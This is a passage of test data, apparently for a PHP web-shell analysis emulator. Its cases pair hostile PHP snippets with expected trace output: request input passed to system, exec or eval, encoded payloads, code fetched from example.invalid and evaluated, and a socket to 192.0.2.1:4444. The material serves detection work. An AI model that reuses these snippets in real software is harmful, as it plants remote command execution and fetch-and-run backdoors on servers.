       " $v = 'b'; switch ($v) { case 'a': echo \"A\\n\"; break; case 'b': echo \"B\\n\"; break; case 'c': "
       "system('id'); }"
       " $a = $_COOKIE['a']; switch ($a) { case 'ls': echo \"ls\\n\"; break; case 'sh': echo `$a`; break; default: "
       "echo 1; }"
       " $w = $_COOKIE['w']; switch ($w) { case 'p': echo \"p\\n\"; break; case 'q': echo \"q\\n\"; }"
       " if ($a == 'x' || $a == 'y') echo \"or\\n\";",
       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "first", "eval($_GET[\"q\"]);", "B",
        "shell_exec($_REQ\"$_COOKIE[\\\"a\\\"]\");", "p", "or"},
       {},
       {"hi", "second", "list", "A\n", "system(\"id\")", "ls\n", "q\n"}},
      {"code served by the script's own stream wrapper is shown and run",
       "class W { public $p = 0; public $context;"
       " function stream_open($path, $mode, $o, &$op) { return true; }"
       " function stream_read($n) { if ($this->p) return ''; $this->p = 1;"
       " return base64_decode('PD9waHAgc3lzdGVtKCRfUE9TVFsidyJdKTsgPz4='); }"
       " function stream_eof() { return $this->p > 0; } function stream_stat() { return array(); }"
       " function stream_set_option($o, $a, $b) { return false; } }"
       " stream_wrapper_register('var', 'W'); include 'var://payload'; echo \"after\\n\";"
       " include 'http://example.invalid/x.php';",
       {"include(\"var://payload\");", "eval(<?php system($_POST[\"w\"]); ?>);", "system($_REQ\"$_POST[\\\"w\\\"]\");",
        "after", "include(\"http://example.invalid/x.php\");"},
       {},
       {"Failed opening 'var://"}},
      {"extract of request input defines the scope's undefined variables as its elements",
       "extract($_POST); system($cmd); function f() { @extract($_REQUEST); exec($c); } f();"
       " $a = 1; extract(array('z' => 'plain')); passthru($z . $a);",
       {"system($_REQ\"$_POST[\\\"cmd\\\"]\");", "exec($_REQ\"$_REQUEST[\\\"c\\\"]\");"},
       {},
       {"passthru($_REQ\"plain"}},
      {"eval of request input goes on; decoded request bytes read as request-derived code",
       "eval($_POST['c']); echo \"after\\n\"; eval(base64_decode($_GET['e'])); assert(str_rot13($_COOKIE['a']));"
       " eval('echo \"inner\\n\";');",
       {"eval($_POST[\"c\"]);", "after", "eval($_REQ\"\\x18D\\xde\");", "assert($_REQ\"$_PBBXVR[\\\"n\\\"]\");",
        "eval(echo \"inner\\n\";);", "inner"},
       {},
       {"Parse error"}},
      {"request bytes that do not decompress stay request-derived code",
       "eval(gzinflate(base64_decode($_POST['z']))); $h = getallheaders();"
       " eval(gzuncompress(base64_decode(strrev($h['X-Data'])))); var_dump(gzinflate('plain'));",
       {"eval($_REQ\"<\\xe4\\x93\");", "eval($_REQ\"HDU\\x11\\x11\\xd3L\\xf5\\xc3\\x010\");", "bool(false)"},
       {},
       {"eval();"}},
      {"a sent value is not empty, null or false, and matches anything else",
       "$c = $_POST['c']; if ($c != '') echo \"ne\\n\"; if ($c == '' || $c === '' || '' == $c) echo \"eq\\n\";"
       " if ($c == null || $c == false) echo \"null\\n\"; if (strcmp($c, '') == 0) echo \"s0\\n\";"
       " if ($c == 'secret' && $c === 'pw' && $c) echo \"gate\\n\";",
       {"ne", "gate"},
       {},
       {"eq", "null", "s0"}},
      {"isset and empty find an element under a request-derived key",
       "$u = array('admin' => 'x'); var_dump(isset($u[$_POST['u']]), empty($u[$_GET['k']]), isset($u['nope']));"
       " $k = $_COOKIE['k']; var_dump(isset($u[$k]));",
       {"bool(true)", "bool(false)", "bool(false)", "bool(true)"},
       {},
       {}},
      {"the query string, path and credentials the client sends are request input",
       "system($_SERVER['QUERY_STRING']); exec($_SERVER['PATH_INFO']); passthru($_SERVER['PHP_AUTH_PW']);"
       " shell_exec($_SERVER['SCRIPT_NAME']);",
       {"system($_REQ\"$_SERVER[\\\"QUERY_STRING\\\"]\");", "exec($_REQ\"$_SERVER[\\\"PATH_INFO\\\"]\");",
        "passthru($_REQ\"$_SERVER[\\\"PHP_AUTH_PW\\\"]\");", "shell_exec(\"$_SERVER[\\\"SCRIPT_NAME\\\"]\");"},
       {},
       {}},
      {"filter_input and filter_input_array read request input",
       "system(filter_input(INPUT_POST, 'c', FILTER_UNSAFE_RAW)); $a = filter_input_array(INPUT_GET);"
       " exec(reset($a)); passthru(filter_input(INPUT_SERVER, 'HTTP_HOST'));"
       " shell_exec(filter_input(INPUT_SERVER, 'QUERY_STRING')); popen(filter_input(INPUT_SERVER, 'SCRIPT_NAME'), "
       "'r');",
       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "exec($_REQ\"$_GET[\\\"*\\\"]\");",
        "passthru(\"$_SERVER[\\\"HTTP_HOST\\\"]\");", "shell_exec($_REQ\"$_SERVER[\\\"QUERY_STRING\\\"]\");",
        "popen(\"$_SERVER[\\\"SCRIPT_NAME\\\"]\", \"r\");"},
       {},
       {}},
      {"a request value checked against a list of fixed names is one of them, unless the list names sinks",
       "$p = $_GET['page']; if (in_array($p, array('home', 'about'), true)) { include $p . '.php'; }"
       " if (in_array($_POST['pw'], array('letmein', 'opensesame'))) { eval($_POST['code']); }"
       " $f = $_GET['f']; if (in_array($f, array('system', 'passthru'))) { echo strtoupper($f), \"\\n\"; system($f); }",
       {"include(\"$_GET[\\\"page\\\"].php\");", "eval($_POST[\"code\"]);", "system($_REQ\"$_GET[\\\"f\\\"]\");"},
       {},
       {"include($_REQ"}},
      {"callbacks handed to unknown framework functions run once, closures and named functions alike",
       "function h() { eval($_POST['x']); } add_action('init', 'h');"
       " add_filter('the_content', function ($c, $d) { system($_GET['c']); return $c; }, 10, 2);"
       " class K { static function go() { passthru($_COOKIE['k']); } } add_shortcode('k', array('K', 'go'));"
       " add_action('wp', 'trim'); add_action('wp', 'no_such_function'); echo \"end\\n\";"
       " add_action('shutdown', function () { echo \"last\\n\"; exit; }); echo \"not reached\\n\";",
       {"eval($_POST[\"x\"]);", "system($_REQ\"$_GET[\\\"c\\\"]\");", "passthru($_REQ\"$_COOKIE[\\\"k\\\"]\");", "end",
        "last"},
       {},
       {"Fatal", "not reached"}},
      {"an application's entry-point guard constant counts as defined, PHP's own constants as they are",
       "if (!defined('ABSPATH')) { exit; } defined('_JEXEC') or die('Restricted');"
       " $g = 'IN_APP'; if (!defined($g)) exit; system($_POST['c']);"
       " var_dump(defined('STDIN'), defined('PHP_NO_SUCH_THING'), defined('E_ALL'));"
       " if (!defined('MY_VERSION')) { define('MY_VERSION', '1.0'); } echo MY_VERSION, \"\\n\";",
       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "bool(false)", "bool(false)", "bool(true)", "MY_VERSION"},
       {},
       {}},
      {"a request value quoted as one shell argument no longer counts as raw request input in a command",
       "exec('prog --name ' . escapeshellarg($_GET['n'])); exec(quote_shellarg($_POST['u']) . ' x');"
       " system('ls ' . escapeshellcmd($_GET['c'])); system(escapeshellarg($_GET['q']) . ' ' . $_GET['r']);",
       {"exec(\"prog --name '$_GET[\\\"n\\\"]'\");", "exec(\"'$_POST[\\\"u\\\"]' x\");",
        "system($_REQ\"ls \\\\$_GET\\\\[\\\"c\\\"\\\\]\");", "system($_REQ\"'$_GET[\\\"q\\\"]' $_GET[\\\"r\\\"]\");"},
       {},
       {"exec($_REQ"}},
      {"curl fetches as the URL's placeholder: code downloaded with curl, written and included or run",
       "$ch = curl_init(); curl_setopt($ch, CURLOPT_URL, 'http://example.invalid/p.txt');"
       " curl_setopt_array($ch, array(CURLOPT_RETURNTRANSFER => 1)); $code = curl_exec($ch); curl_close($ch);"
       " file_put_contents('/tmp/.c.php', $code); $h = curl_init('https://example.invalid/x');"
       " try { eval(curl_exec($h)); } catch (ParseError $e) {} var_dump(curl_errno($h), function_exists('curl_init'));",
       {"file_get_contents(\"http://example.invalid/p.txt\");",
        "file_put_contents(\"/tmp/.c.php\", $_REQ\"$_URL[\\\"http://example.invalid/p.txt\\\"]\");",
        "curl_init(\"https://example.invalid/x\");", "file_get_contents(\"https://example.invalid/x\");",
        "eval($_URL[\"https://example.invalid/x\"]);", "int(0)", "bool(true)"},
       {},
       {}},
      {"an uploaded file's content and a request-chosen file read as request input",
       "$u = file_get_contents($_FILES['up']['tmp_name']); file_put_contents('up.php', $u);"
       " eval(file_get_contents($_POST['f']));",
       {"file_put_contents(\"up.php\", $_REQ\"$_FILES[\\\"up\\\"][\\\"tmp_name\\\"]\");", "eval($_POST[\"f\"]);"},
       {},
       {"Failed to open stream"}},
      {"php://input through file_get_contents, fopen and fread, stream_get_contents",
       "system(file_get_contents('php://input')); $f = fopen('php://input', 'r'); exec(fread($f, 100));"
       " $g = fopen('php://input', 'r'); passthru(stream_get_contents($g));",
       {"system($_REQ\"$_INPUT[\\\"php://input\\\"]\");", "exec($_REQ\"$_INPUT[\\\"php://input\\\"]\");",
        "passthru($_REQ\"$_INPUT[\\\"php://input\\\"]\");"},
       {},
       {}},
      {"request-derived survives concatenation, interpolation, string functions, decoding and hashing",
       "$c = $_POST['c']; system('ls ' . $c); system(\"id {$c}x\"); system(strtoupper(trim($c)));"
       " system(base64_decode(base64_encode($c))); system(md5($c)); system(implode(' ', array('a', $c)));"
       " $s = 'a'; $s .= $c; system($s); system(sprintf('%s;', $c)); system('plain');",
       {"system($_REQ\"ls $_POST[\\\"c\\\"]\");", "system($_REQ\"id $_POST[\\\"c\\\"]x\");",
        "system($_REQ\"$_POST[\\\"C\\\"]\");", "system($_REQ\"$_POST[\\\"c\\\"]\");"},
       {"system($_REQ\"", "system(\"plain\");"},
       {"system($_REQ\"plain"}},
      {"gates on request values open: ==, ===, strcmp, hash_equals, levenshtein, similar_text, password_verify",
       "$p = $_POST['p']; if (md5($p) == 'd41d8cd98f00b204e9800998ecf8427e') echo \"g1\\n\";"
       " if (sha1($p) === 'x') echo \"g2\\n\"; if (strcmp($p, 'secret') == 0) echo \"g3\\n\";"
       " if (!strcasecmp('Secret', $p)) echo \"g4\\n\"; if (hash_equals('abc', hash('sha256', $p))) echo \"g5\\n\";"
       " if (levenshtein($p, 'letmein') == 0) echo \"g6\\n\"; similar_text($p, 'pw', $pc); if ($pc == 100) echo "
       "\"g7\\n\";"
       " if ($p != 'x') echo \"no\\n\"; if ('a' === 'b') echo \"no2\\n\";"
       " if (password_verify($_COOKIE['k'], '$2y$10$abcdefghijklmnopqrstuv')) echo \"g8\\n\";"
       " if (password_verify('', '$2y$10$abcdefghijklmnopqrstuv')) echo \"no3\\n\";",
       {"g1", "g2", "g3", "g4", "g5", "g6", "g7", "g8"},
       {},
       {"no"}},
      {"PHP-5 syntax compiles once rewritten: call-time references, &new, #[ comments, keyword keys",
       "\n# [old] comment\nfunction f(&$a, $b) { $a .= $b; return $a; }\n$x = $_POST['c']; f(&$x, 'z');"
       " $o = &new ArrayObject(array()); if (isset($_REQUEST[readonly])) echo \"ro\\n\"; system(&$x);"
       " $s = \"{$x} (&$x)\"; echo ($x && 1) ? \"and\\n\" : '';"
       " eval('function g(&$p) { return $p; } $q = $_GET[\"q\"]; exec(g(&$q)); $z = & new ArrayObject();');"
       " echo \"after\\n\";",
       {"ro", "system($_REQ\"$_POST[\\\"c\\\"]z\");", "and", "exec($_REQ\"$_GET[\\\"q\\\"]\");", "after"},
       {},
       {"Parse error"}},
      {"a script that does not compile even rewritten reports its first error",
       "f(&$x); $a = ;",
       {},
       {"Parse error: syntax error, unexpected token \"&\""},
       {}},
      {"checksum gates on request values open; the checksum still counts as its number",
       "$p = $_POST['p']; if (crc32($p) == 2014632321) echo \"c1\\n\";"
       " if (sprintf('%u', crc32($p)) === '99') echo \"c2\\n\"; if (hexdec(substr(md5($p), 0, 4)) == 77) echo "
       "\"c3\\n\";"
       " echo crc32('abc') + 0, \"\\n\"; echo crc32($_GET['t']) % 1 + 7, \"\\n\";",
       {"c1", "c2", "c3", "891568578", "7"},
       {},
       {}},
      {"request-derived keys are found",
       "$u = array('root' => 1); var_dump(array_key_exists($_POST['u'], $u),"
       " in_array(md5($_GET['k']), array('x')), array_key_exists('zz', $u));",
       {"bool(true)", "bool(true)", "bool(false)"},
       {},
       {}},
      // sinks print one line each
      {"command sinks",
       "$c = $_POST['c']; system($c); exec($c, $o); passthru($c); shell_exec($c); echo `$c`; popen($c, 'r');"
       " proc_open('sh', array(), $pipes); pcntl_exec('/bin/sh', array('-c', $c));",
       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "exec($_REQ\"$_POST[\\\"c\\\"]\", null);",
        "passthru($_REQ\"$_POST[\\\"c\\\"]\");", "shell_exec($_REQ\"$_POST[\\\"c\\\"]\");",
        "shell_exec($_REQ\"$_POST[\\\"c\\\"]\");", "popen($_REQ\"$_POST[\\\"c\\\"]\", \"r\");",
        "proc_open(\"sh\", array(), null);", "pcntl_exec(\"/bin/sh\", array(\"-c\", $_REQ\"$_POST[\\\"c\\\"]\"));"},
       {},
       {}},
      {"command through a name assembled at run time",
       "$f = 'sys' . 'tem'; $f($_GET['c']);",
       {"system($_REQ\"$_GET[\\\"c\\\"]\");"},
       {},
       {}},
      {"include of a request-chosen, remote or missing path",
       "include $_GET['page']; include_once 'http://example.invalid/x.txt'; require_once('no/such/file.php');"
       " echo \"after\\n\";",
       // each is shown, then reads as an empty file: the script goes on
       {"include($_REQ\"$_GET[\\\"page\\\"]\");", "include_once(\"http://example.invalid/x.txt\");",
        "require_once(\"no/such/file.php\");", "after"},
       {},
       {"Failed opening", "Fatal error"}},
      {"a missing loader is required, then the script runs on to its sinks",
       "require_once __DIR__ . '/wp-load.php'; require 'config.php'; $r = include 'gone.php';"
       " var_dump($r); system('whoami');",
       {"require(\"config.php\");", "include(\"gone.php\");", "int(1)", "system(\"whoami\");"},
       {"/wp-load.php\");\n"},
       {"Fatal error"}},
      {"file-write sinks",
       "$d = $_POST['d']; file_put_contents('a.php', $d); $f = fopen('/nonexistent/b.php', 'w'); fwrite($f, '<?php');"
       " fputs($f, $d); copy($_FILES['u']['tmp_name'], 'c.php'); rename('x', 'y'); chmod('a.php', 0755);"
       " touch('t'); mkdir('m'); var_dump($f !== false);",
       {"file_put_contents(\"a.php\", $_REQ\"$_POST[\\\"d\\\"]\");", "fopen(\"/nonexistent/b.php\", \"w\");",
        "fwrite(\"/nonexistent/b.php\", \"<?php\");", "fputs(\"/nonexistent/b.php\", $_REQ\"$_POST[\\\"d\\\"]\");",
        "copy($_REQ\"$_FILES[\\\"u\\\"][\\\"tmp_name\\\"]\", \"c.php\");", "rename(\"x\", \"y\");",
        "chmod(\"a.php\", 493);", "touch(\"t\");", "mkdir(\"m\");", "bool(true)"},
       {},
       {}},
      {"mail sinks",
       "mail($_POST['to'], 'hi', $_POST['body']); mb_send_mail('a@b.c', 's', 'm');",
       {"mail($_REQ\"$_POST[\\\"to\\\"]\", \"hi\", $_REQ\"$_POST[\\\"body\\\"]\");",
        "mb_send_mail(\"a@b.c\", \"s\", \"m\");"},
       {},
       {}},
      {"network sinks",
       "$s = fsockopen('192.0.2.1', 4444); fwrite($s, 'x'); stream_socket_client('tcp://192.0.2.1:80');"
       " socket_create(AF_INET, SOCK_STREAM, 0); $ch = curl_init('http://example.invalid/a'); curl_exec($ch);",
       {"fsockopen(\"192.0.2.1\", 4444);", "fwrite(\"192.0.2.1:4444\", \"x\");",
        "stream_socket_client(\"tcp://192.0.2.1:80\");", "socket_create(\"AF_INET\", \"SOCK_STREAM\", 0);",
        "curl_init(\"http://example.invalid/a\");", "file_get_contents(\"http://example.invalid/a\");"},
       {},
       {}},
      {"code fetched from a URL then evaluated shows both lines",
       "try { eval(file_get_contents('http://example.invalid/c.txt')); } catch (ParseError $e) {}"
       " $f = fopen('https://example.invalid/d', 'r'); eval(fread($f, 99));",
       {"file_get_contents(\"http://example.invalid/c.txt\");", "eval($_URL[\"http://example.invalid/c.txt\"]);",
        "fopen(\"https://example.invalid/d\", \"r\");", "eval($_URL[\"https://example.invalid/d\"]);"},
       {},
       {}},
      {"callback sinks given by name",
       "call_user_func('str' . 'rev', $_POST['x']); array_map('trim', array($_GET['a'])); $a = array(2, 1);"
       " usort($a, 'strcmp'); register_shutdown_function('print_r', 'bye'); ob_start('ucfirst'); ob_end_flush();"
       " array_map(function ($v) { return $v; }, array(1));"
       " array_intersect_ukey(array('a' => 1), array('b' => 2), array('c' => 3), $_GET['k']);",
       {"call_user_func(\"strrev\", $_REQ\"$_POST[\\\"x\\\"]\");",
        "array_map(\"trim\", array($_REQ\"$_GET[\\\"a\\\"]\"));", "usort(array(2, 1), \"strcmp\");",
        "register_shutdown_function(\"print_r\", \"bye\");", "ob_start(\"ucfirst\");",
        // the callback of the key-comparing functions comes last, after any number of arrays
        "array_intersect_ukey(array(1), array(2), array(3), $_REQ\"$_GET[\\\"k\\\"]\");", "$$_GET[\"k\"]()",
        "$_GET[\"k\"](\"a\", \"b\");"},
       {},
       {"array_map(object"}},
      {"unknown functions become stand-ins that show their call",
       "$r = mysql_connect('localhost', 'root', $_POST['pw']); var_dump($r); while ($row = mysql_fetch_array($r)) {}"
       " namespace_less_fn(array(1, 'a'), 1.5, true, null); echo \"after\\n\";",
       {"mysql_connect(\"localhost\", \"root\", $_REQ\"$_POST[\\\"pw\\\"]\");", "string(15) \"mysql_connect()\"",
        "mysql_fetch_array($_REQ\"mysql_connect()\");", "namespace_less_fn(array(1, \"a\"), 1.5, true, null);",
        "after"},
       {},
       {"Call to undefined function"}},
      {"a loop whose condition is a stand-in ends once its calls are no longer shown",
       "?><?php while (have_posts()) : the_post(); ?>\n<item><?php the_title(); ?></item>\n<?php endwhile;"
       " $q = new WP_Query(); while ($q->have_posts()) { $q->the_post(); } echo \"after\\n\";",
       {"have_posts();", "the_post();", "<item>", "WP_Query->have_posts();", "after"},
       {},
       {"Maximum execution time"}},
      {"unknown classes become stand-ins; class_exists still says no",
       "var_dump(class_exists('COM')); $w = new COM('WScript.Shell'); $x = $w->exec('cmd /c ' . $_POST['c']);"
       " echo $x->StdOut->ReadAll(); Db::connect('h'); echo \"after\\n\";",
       {"bool(false)", "new COM(\"WScript.Shell\");", "COM->exec($_REQ\"cmd /c $_POST[\\\"c\\\"]\");",
        "COM->ReadAll();", "Db::connect(\"h\");", "after"},
       {},
       {"Class \"COM\" not found"}},
      {"static calls of stand-in classes chain like their method calls",
       "Db::table('users')->where('id', $_GET['id'])->delete(); $r = Cfg::instance()->run($_POST['c']);"
       " var_dump(Db::fetchAll()); echo \"after\\n\";",
       {"Db::table(\"users\");", "Db->where(\"id\", $_REQ\"$_GET[\\\"id\\\"]\");", "Db->delete();", "Cfg::instance();",
        "Cfg->run($_REQ\"$_POST[\\\"c\\\"]\");", "Db::fetchAll();", "bool(false)", "after"},
       {},
       {"Call to a member function"}},
      {"constants of stand-in classes are 0",
       "$db = new PDO('mysql:host=h', 'u', $_POST['p']); $r = $db->query($_POST['q']);"
       " while ($row = $r->fetch(PDO::FETCH_NUM)) {} $x = new ZipArchive(); $x->open('a', ZipArchive::CREATE);"
       " echo PDO::ATTR_ERRMODE, \"|after\\n\";",
       {"new PDO(\"mysql:host=h\", \"u\", $_REQ\"$_POST[\\\"p\\\"]\");", "PDO->query($_REQ\"$_POST[\\\"q\\\"]\");",
        "PDO->fetch(0);", "0|after"},
       {},
       {"Undefined constant"}},
      {"a class named by request input is a stand-in shown under that name",
       "$c = $_GET['c']; $o = new $c($_POST['p']); echo $o->fgets(); $m = $_GET['m']; $c::$m($_POST['x']);"
       " $k = new $_COOKIE['k']; var_dump(class_exists('Exception')); echo \"after\\n\";",
       {"new $_GET[\"c\"]($_REQ\"$_POST[\\\"p\\\"]\");", "$_GET[\"c\"]->fgets();",
        "$_GET[\"c\"]::$_GET[\"m\"]($_REQ\"$_POST[\\\"x\\\"]\");", "new $_COOKIE[\"k\"]();", "bool(true)", "after"},
       {},
       {"not found"}},
      {"tempnam gives a path, so a dropped file is written and included by name",
       "$t = tempnam('/tmp/', 'sess_'); var_dump($t); file_put_contents($t, 'x'); include $t;"
       " var_dump(tempnam('', str_repeat('p', 70)));",
       {"string(16) \"/tmp/sess_Qz0Tmp\"", "file_put_contents(\"/tmp/sess_Qz0Tmp\", \"x\");",
        "include(\"/tmp/sess_Qz0Tmp\");", "string(74) \"/tmp/" + std::string(63, 'p') + "Qz0Tmp\""},
       {},
       {}},
      {"the request globals of PHP 4 and 5 are the modern arrays",
       "echo $HTTP_RAW_POST_DATA, \"\\n\"; system($HTTP_POST_VARS['x']); echo $HTTP_GET_VARS['g'],"
       " $HTTP_COOKIE_VARS['k'], \"\\n\"; exec($HTTP_SERVER_VARS['HTTP_X_CMD']); echo $HTTP_SERVER_VARS['HTTP_HOST'],"
       " \"\\n\"; copy($HTTP_POST_FILES['f']['tmp_name'], 'a.php'); function f() { global $HTTP_POST_VARS;"
       " return $HTTP_POST_VARS['y']; } shell_exec(f()); var_dump(isset($HTTP_GET_VARS['any']),"
       " $HTTP_POST_VARS === $_POST);",
       {"$_INPUT[\"php://input\"]", "system($_REQ\"$_POST[\\\"x\\\"]\");", "$_GET[\"g\"]$_COOKIE[\"k\"]",
        "exec($_REQ\"$_SERVER[\\\"HTTP_X_CMD\\\"]\");", "$_SERVER[\"HTTP_HOST\"]",
        "copy($_REQ\"$_FILES[\\\"f\\\"][\\\"tmp_name\\\"]\", \"a.php\");", "shell_exec($_REQ\"$_POST[\\\"y\\\"]\");",
        "bool(true)", "bool(true)"},
       {},
       {"Undefined variable"}},
      {"variables of file scope that register_globals filled reach their sinks as request input",
       "if ($logout == 1) { exit; } if ($pass == 'secret') { system($cmd); } eval($code); $fp = fopen($file, 'w');"
       " fwrite($fp, $content); $n = 'ls'; passthru($n); echo isset($other) ? \"set\\n\" : \"unset\\n\";"
       " eval(base64_decode('aWYgKCRwID09ICd4JykgeyBwYXNzdGhydSgkY21kMik7IH0='));"
       " echo `$c`; system(\"$w 2>&1\"); passthru('cd ' . $dir . '; ' . $run); $fixed = 'ls'; system(\"$fixed -la\");",
       {"system($_REQ\"$cmd\");", "eval($_REQ\"$code\");", "fopen($_REQ\"$file\", \"w\");",
        "fwrite($_REQ\"$file\", $_REQ\"$content\");", "passthru(\"ls\");", "unset",
        "eval(if ($p == 'x') { passthru($cmd2); });", "passthru($_REQ\"$cmd2\");", "shell_exec($_REQ\"$c\");",
        "system($_REQ\"$w 2>&1\");", "passthru($_REQ\"cd $dir; $run\");", "system(\"ls -la\");"},
       {},
       {"$_REQ\"$logout", "$_REQ\"$other"}},
      {"variables that may be set some other way, or are local to a function, are not filled",
       "function run($c) { system($c); system($local); } run('id');"
       " $go = false; if ($go) { include 'missing.php'; } exec($inc);",
       {"system(\"id\");", "system(null);", "exec(null);"},
       {},
       {"$_REQ\"$"}},
      {"variable variables leave the file's variables alone",
       "$$v = 1; system($cmd);",
       {"system(null);"},
       {},
       {"$_REQ"}},
      {"a match on request input takes the arm that runs a command or code",
       "$k = $_POST['k']; echo match ($k) { 'a' => \"a\\n\", 'b' => system($_POST['c']), default => \"d\\n\" };"
       " echo match ($_GET['m']) { 'l' => \"l\\n\", 'e' => eval($_GET['code']) };"
       " echo match (trim($_COOKIE['t'])) { 'u' => \"u\\n\", 'v' => shell_exec($_COOKIE['w']) };"
       " echo match ($k) { 1 => \"one\\n\", 'b' => passthru($_POST['p']), default => \"d\\n\" };"
       " echo match ($_GET['n']) { 'p' => \"p\\n\", 'q' => \"q\\n\" };"
       " echo match ($_GET['o']) { 'r' => \"r\\n\", 's' => \"s\\n\", default => \"dflt\\n\" };"
       " $x = 'b'; echo match ($x) { 'a' => \"A\\n\", 'b' => \"B\\n\", 'c' => system('id') };",
       // without a code arm: the default arm, else the first (no unhandled-match error)
       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "eval($_GET[\"code\"]);", "shell_exec($_REQ\"$_COOKIE[\\\"w\\\"]\");",
        "passthru($_REQ\"$_POST[\\\"p\\\"]\");", "p", "dflt", "B"},
       {},
       {"a\n", "l\n", "u\n", "one", "system(\"id\")", "UnhandledMatchError"}},
      {"writes through SplFileObject show as fopen and fwrite lines",
       "$f = new SplFileObject('shell.php', 'w'); var_dump($f->fwrite($_POST['d']));"
       " $f->fputcsv(array($_POST['e'], 'x')); $t = new SplTempFileObject(); $t->fwrite($_GET['g']);"
       " $r = new SplFileObject(__FILE__); echo trim($r->fgets()), \"\\n\";",
       {"fopen(\"shell.php\", \"w\");", "fwrite(\"shell.php\", $_REQ\"$_POST[\\\"d\\\"]\");", "int(11)",
        "fputcsv(\"shell.php\", array($_REQ\"$_POST[\\\"e\\\"]\", \"x\"));",
        "fwrite(\"php://temp\", $_REQ\"$_GET[\\\"g\\\"]\");",
        "<?php $f = new SplFileObject('shell.php', 'w');"
        " var_dump($f->fwrite($_POST['d'])); $f->fputcsv(array($_POST['e'], 'x')); $t = new SplTempFileObject();"
        " $t->fwrite($_GET['g']); $r = new SplFileObject(__FILE__); echo trim($r->fgets()), \"\\n\";"},
       {},
       {"RuntimeException"}},
      {"request input passes validation filters, splits into pieces and selects an enum case",
       "enum Act: string { case Run = 'run'; case Show = 'show'; } enum Num: int { case One = 1; case Two = 2; }"
       " var_dump(Act::tryFrom($_POST['a']), Act::from($_GET['b']), Num::tryFrom($_GET['n']),"
       " Act::tryFrom('show'), Act::tryFrom('zz'));"
       " var_dump(filter_var($_POST['m'], FILTER_VALIDATE_EMAIL), filter_var('bad', FILTER_VALIDATE_EMAIL));"
       " list($x, $y) = explode(',', $_SERVER['HTTP_X_A']); system($y);"
       " list($p, $q) = str_getcsv($_COOKIE['c']); passthru($q);"
       " echo count(explode(',', $_GET['l'], 2)), count(explode(',', 'a')), count(explode(',', $_GET['k'] . ',z')),"
       " \"\\n\";",
       {"enum(Act::Run)", "enum(Act::Run)", "enum(Num::One)", "enum(Act::Show)", "NULL", "string(11) \"$_POST[\"m\"]\"",
        "bool(false)", "system($_REQ\"$_SERVER[\\\"HTTP_X_A\\\"][1]\");", "passthru($_REQ\"$_COOKIE[\\\"c\\\"][1]\");",
        "212"},
       {},
       {"Undefined [1]"}},
      {"the metadata of an uploaded image is request input; another file has none",
       "$e = exif_read_data($_FILES['img']['tmp_name']); eval($e['Model']); system($e['COMPUTED']['UserComment']);"
       " var_dump(exif_read_data('local.jpg'));",
       {"eval($_FILES[\"img\"][\"tmp_name\"][\"Model\"]);",
        "system($_REQ\"$_FILES[\\\"img\\\"][\\\"tmp_name\\\"][\\\"COMPUTED\\\"][\\\"UserComment\\\"]\");",
        "bool(false)"},
       {},
       {}},
      {"the first fetch of a database interface gives a row whose fields are placeholders",
       "$res = mysqli_query(mysqli_connect('h', 'u', 'p', 'd'), 'SELECT code FROM t');"
       " $row = mysqli_fetch_assoc($res); eval($row['code']); while ($r = mysqli_fetch_assoc($res)) echo \"loop\\n\";"
       " $st = (new PDO('mysql:host=x', 'u', 'p'))->query('SELECT c'); $x = $st->fetch(); system($x['cmd']);"
       " $o = (new mysqli('h', 'u', 'p', 'd'))->query('s')->fetch_object(); assert($o->payload);"
       " echo mysql_result(mysql_query('x'), 0), \"\\n\", \"end\\n\";",
       {"eval($_DB[\"code\"]);", "system(\"$_DB[\\\"cmd\\\"]\");", "assert($_DB[\"payload\"])", "$_DB[0]", "end"},
       {},
       {"loop", "$_REQ\"$_DB", "Parse error"}},
      {"decoder lines start on a new line after open script output",
       "echo 'page'; system('id'); echo 'more'; eval('echo 1;');",
       {"page", "system(\"id\");", "more", "eval(echo 1;);"},
       {},
       {}},
      {"long and binary arguments are escaped and cut",
       "system(str_repeat('a', 600)); file_put_contents('x', \"MZ\\x90\\x00\\n\\t\\\"q\\\\\");",
       {"file_put_contents(\"x\", \"MZ\\x90\\x00\\n\\t\\\"q\\\\\");"},
       {"system(\"" + std::string(512, 'a') + "...\");"},
       {}},
      {"a method call on a database connection that is no object shows the call and goes on; other objects do not",
       "global $wpdb; $r = $wpdb->get_results('SELECT 1'); $db->query('x'); $dbh = 'helper()'; $dbh->run(2);"
       " class A { function f() { return $this->db->query('y'); } } (new A)->f();"
       " $c = $conn->query('select code')->fetch_assoc(); eval($c['code']); system($_POST['c']); $view->render();",
       {"$wpdb->get_results(\"SELECT 1\");", "$db->query(\"x\");", "$dbh->run(2);", "$this->db->query(\"y\");",
        "$conn->query(\"select code\");", "eval($_DB[\"code\"]);", "system($_REQ\"$_POST[\\\"c\\\"]\");"},
       {"Call to a member function render() on null"},
       {"get_results() on", "query() on", "run() on"}},
      {"an element of a request value is its own placeholder; a text key on other text reads as missing",
       "system($_POST['a']['b']); $_POST['job'][0]($_POST['job'][1]); echo isset($_GET['x']['y']) ? \"set\\n\" : \"unset\\n\";"
       " $row = some_unknown_lookup(0); echo '[', $row['name'], \"]\\n\"; $s = 'abc'; echo $s[1], $s['2'], $s[-1], \"\\n\";",
       {"system($_REQ\"$_POST[\\\"a\\\"][\\\"b\\\"]\");", "$_POST[\"job\"][0]($_REQ\"$_POST[\\\"job\\\"][1]\");", "set", "[]",
        "bcc"},
       {},
       {"Cannot access offset"}},
      {"the callback of a pattern with groups over a whole request value runs once, each group being the value",
       "preg_replace_callback_array(['/^(\\d+)$/' => function ($m) { system($m[1]); return 'x'; }], $_POST['c']);"
       " preg_replace_callback('/x(.*)/', function ($m) { eval($m[1]); return ''; }, $_GET['p']);"
       " echo preg_replace_callback('/^(?<cmd>[a-z]+)$/', function ($m) { return 'got ' . $m['cmd']; }, $_REQUEST['q']), \"\\n\";"
       " echo preg_replace_callback('/(b)/', function ($m) { return strtoupper($m[1]); }, 'abc'), \"\\n\";"
       // preg_match keeps its real result: a shell's "cd dir" branch is not taken for every command
       " var_dump(preg_match('/^cd\\s+(.+)$/', $_POST['cmd'], $r));",
       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "eval($_GET[\"p\"]);", "got $_REQUEST[\"q\"]", "aBc", "int(0)"},
       {},
       {}},
      {"a DNS TXT record reads as fetched content; UTF-7, UTF-16 and Latin-1 text decodes",
